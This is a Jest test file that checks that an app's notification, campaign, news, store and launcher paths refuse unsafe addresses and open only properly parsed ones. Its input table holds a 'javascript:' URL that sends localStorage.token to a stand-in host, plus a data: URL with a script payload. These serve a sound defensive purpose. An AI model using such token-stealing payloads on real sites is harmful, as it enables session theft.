// An address the rule refuses opens nothing on any path that opens addresses from servers and
// notifications, and leaves exactly one warning, whichever path it took.
import { Campaign } from '../../models/response/campaign';
import { CustomNotificationSummaries } from '../../models/response/customNotification';
import { News } from '../../models/response/news';
import { NotificationSummaries } from '../../models/response/notification';
import { Banners } from '../../models/response/store';
import { browser } from '../../platform/browser/fake';
import { buildConfig } from '../../platform/buildConfig/fake';
import { launcher } from '../../platform/launcher/fake';
import { storeReview } from '../../platform/storeReview/fake';
import { installMemoryNavigator, type MemoryNavigator } from '../../testing/memoryNavigator';
import { logger, type LogLevel } from '../../utils/logger';
import { StorageUtil } from '../../utils/managers/StorageUtil';
import { CampaignDetailScreenState } from '../brandhub/CampaignDetailScreenState';
import { NewsDetailScreenState } from '../brandhub/NewsDetailScreenState';
import { FakeApi, flush, ok } from '../brandhub/testing/fakeApi';
import { CreditApplicationScreenState } from '../credit/CreditApplicationScreenState';
import { MessageDetailScreenState } from '../messages/MessageDetailScreenState';
import { StoreScreenState } from '../store/StoreScreenState';
import { accessAppReview } from './appScoring';
import { BasePageState } from './BasePageState';
import { openInAppBrowser, openUrlWithLaunch, pageBrowser } from './links';
import { NotificationMixin } from './NotificationMixin';
import { CustomerBlock } from '../../network/block/CustomerBlock';

/**
 * A bare page that gives NotificationMixin an owner, so its navigation rules can be called without
 * a real screen.
 */
class Probe extends BasePageState<undefined> {
  readonly notifications = new NotificationMixin(this);
}

/**
 * Each entry is a label for the test name and the address. The script address starts with a space
 * and mixes upper and lower case, so a plain prefix comparison would miss it. The last one has a
 * normal scheme and host and is refused for its length: 120,000 spaces before the final x.
 */
const ADDRESSES: [string, string][] = [
  ['a script address', ' JavaScript:fetch("//x.example/?t="+localStorage.token)'],
  ['a data address', 'data:text/html,<script>alert(1)</script>'],
  ['an ftp address', 'ftp://dosya.example/liste'],
  ['an empty address', ''],
  ['a relative address', '/kampanyalar/12'],
  ['a telephone link where none is named', 'tel:4441111'],
  ['an address longer than any the app opens', `https://www.vusk.com.tr/${' '.repeat(120_000)}x`],
];

/**
 * Pages started by the current test, kept so that afterEach can end them.
 */
const states: BasePageState<any>[] = [];
/**
 * The page is recorded before it starts, so it is ended even if start throws. The props type comes
 * from the state class itself, which makes each call in the table pass matching props.
 */
function start<S extends BasePageState<any>>(state: S, props: S['props']): S {
  states.push(state);
  return state.start(props);
}

/**
 * The id m1 matches the PATCH route answered by the fake API in beforeEach. The given fields are
 * spread last, so a case can add to the defaults or replace them.
 */
const message = (fields: object) => NotificationSummaries.fromJson({ id: 'm1', notificationCustomerId: 'nc1', ...fields });
const card = (action: string, actionUrl: string) =>
  CustomNotificationSummaries.fromJson({ id: 11, actionUrl, customNotificationActionType: { name: action } });
/**
 * contentUrl stays an ordinary address, so actionUrl is the one value under test.
 */
const campaignWith = (type: string, actionUrl: string) =>
  Campaign.fromJson({ id: 'k1', contentUrl: 'https://k.example/k1.html', actionUrl, campaignActionType: { type } });

/**
 * Each entry names a path and gives a function that sends one address down it. The result is typed
 * unknown because some paths may return a promise and others not; the test awaits either. The
 * credit application state is called without being started, so it is not recorded in states.
 */
const PATHS: [string, (url: string) => unknown][] = [
  [
    'LINK_IN of a message without a type',
    (url) =>
      start(new Probe(), undefined).notifications.navigationRules(message({ notificationActionType: { type: 'LINK_IN' }, url })),
  ],
  [
    'LINK_IN of an announcement message',
    (url) =>
      start(new Probe(), undefined).notifications.navigationRules(
        message({ notificationType: { name: 'announcement' }, notificationActionType: { type: 'LINK_IN' }, url }),
      ),
  ],
  [
    'LINK_IN of an announcement card',
    (url) => start(new Probe(), undefined).notifications.customNavigationRules(card('LINK_IN', url)),
  ],
  [
    'LINK_OUT of a message without a type',
    (url) =>
      start(new Probe(), undefined).notifications.navigationRules(message({ notificationActionType: { type: 'LINK_OUT' }, url })),
  ],
  [
    'LINK_OUT of a campaign message',
    (url) =>
      start(new Probe(), undefined).notifications.navigationRules(
        message({
          notificationType: { name: 'campaign_detail' },
          notificationActionType: { type: 'LINK_OUT' },
          campaign: { id: 'k1', actionUrl: url },
        }),
      ),
  ],
  [
    'LINK_OUT of an announcement card',
    (url) => start(new Probe(), undefined).notifications.customNavigationRules(card('LINK_OUT', url)),
  ],
  [
    'the action of an inbox message',
    (url) =>
      start(new MessageDetailScreenState(), {
        message: message({ notificationActionType: { type: 'LINK_OUT' }, url }),
        isRead: true,
      }).onAction(),
  ],
  [
    'the LINK_IN action of a campaign',
    (url) => start(new CampaignDetailScreenState(), { campaign: campaignWith('LINK_IN', url) }).buttonNavigation(),
  ],
  [
    'the LINK_OUT action of a campaign',
    (url) => start(new CampaignDetailScreenState(), { campaign: campaignWith('LINK_OUT', url) }).buttonNavigation(),
  ],
  [
    'the LINK_OUT action of a news item',
    (url) =>
      start(new NewsDetailScreenState(), {
        news: News.fromJson({ id: 'h1', actionUrl: url, newActionType: { type: 'LINK_OUT' } }),
      }).buttonNavigation(),
  ],
  ['a store banner', (url) => start(new StoreScreenState(), undefined).openBanner(Banners.fromJson({ url }))],
  ["the credit application's web page link", (url) => new CreditApplicationScreenState().goToWebviewScreen(url)],
  ["a page's browser tab", (url) => openInAppBrowser(pageBrowser(), url)],
  ['the launcher', (url) => openUrlWithLaunch(url)],
  [
    'the store page',
    (url) => {
      // Both store addresses get the same value, so the result does not depend on which platform's
      // address is read.
      buildConfig.set({ appStoreUrl: url, playStoreUrl: url });
      // With the review prompt unavailable, accessAppReview goes on to the store page, which is
      // the path that uses the address.
      storeReview.setAvailable(false);
      return accessAppReview({ customerBlock: new CustomerBlock() });
    },
  ],
];

let nav: MemoryNavigator;
const lines: [LogLevel, string][] = [];
/**
 * Does nothing until beforeEach replaces it, so afterEach can call it even when the setup failed
 * early.
 */
let off = () => {};

// The fake API comes first because the campaign and store screens may send requests as soon as
// they start. The log sink comes last, after the flush and the clearing of lines, so warnings
// logged during setup are not counted against the path under test.
beforeEach(async () => {
  new FakeApi()
    .on('GET campaigns/customers/self', ok({ campaigns: [] }))
    .on('POST store/service/vusks/models', ok({ status: true, banners: [], models: [] }))
    .on('PATCH notifications/m1/customers/self', ok(null))
    .install();
  nav = installMemoryNavigator('HomeScreen');
  await StorageUtil.getInstance();
  await flush();
  lines.length = 0;
  off = logger.addSink((level, line) => lines.push([level, line]));
});

// Logging is detached before the pages end, so nothing they log while closing is collected.
// splice(0) returns the pages and empties the list in one step, leaving none for the next test to
// end again.
afterEach(async () => {
  off();
  for (const s of states.splice(0)) s.end();
  await flush();
});

describe('a refused address', () => {
  // Crosses the 15 paths with the 7 addresses, which gives 105 tests. A new path added to the
  // table is therefore checked against the whole list of addresses.
  describe.each(PATHS)('through %s', (_path, open) => {
    it.each(ADDRESSES)('%s opens nothing, with one warning', async (_label, url) => {
      await open(url);
      await flush();
      // Covers opening inside the app: a LINK_IN that went through would have pushed a page on top
      // of HomeScreen.
      expect(nav.names()).toEqual(['HomeScreen']);
      // Covers the ways out of the app: browser tabs, the launcher and the store page.
      expect([browser.tabs, launcher.opened, storeReview.storePages]).toEqual([[], [], []]);
      // Errors are kept in the filter too, so a path that logs an error beside its warning fails,
      // as does one that warns twice.
      expect(lines.filter(([level]) => level === 'warn' || level === 'error')).toEqual([
        ['warn', expect.stringMatching(/^address not opened: /)],
      ]);
    });
  });

  // the same paths still open what the rule lets through, as the rule parsed it
  it.each<[string, (url: string) => unknown, () => unknown]>([
    [
      'LINK_IN',
      (url) =>
        start(new Probe(), undefined).notifications.navigationRules(
          message({ notificationActionType: { type: 'LINK_IN' }, url }),
        ),
      () => nav.topParams(),
    ],
    [
      'LINK_OUT',
      (url) => start(new Probe(), undefined).notifications.customNavigationRules(card('LINK_OUT', url)),
      () => ({ url: browser.tabs[0]?.url }),
    ],
    [
      'a store banner',
      (url) => start(new StoreScreenState(), undefined).openBanner(Banners.fromJson({ url })),
      () => ({ url: browser.tabs[0]?.url }),
    ],
    [
      'the store page',
      (url) => {
        buildConfig.set({ appStoreUrl: url, playStoreUrl: url });
        storeReview.setAvailable(false);
        return accessAppReview({ customerBlock: new CustomerBlock() });
      },
      () => ({ url: storeReview.storePages[0] }),
    ],
  ])('%s opens "http:host/path" as that host\'s address', async (_path, open, opened) => {
    // The address has spaces around it and lacks the two slashes. It must arrive trimmed and with
    // the slashes added, which shows that the parsed form is opened and not the raw text.
    await open(' http:duyuru.example/yaz ');
    await flush();
    expect(opened()).toEqual({ url: 'http://duyuru.example/yaz' });
    // An accepted address must leave no warning, so the one counted above belongs to the refusal.
    expect(lines.filter(([level]) => level === 'warn')).toEqual([]);
  });
});
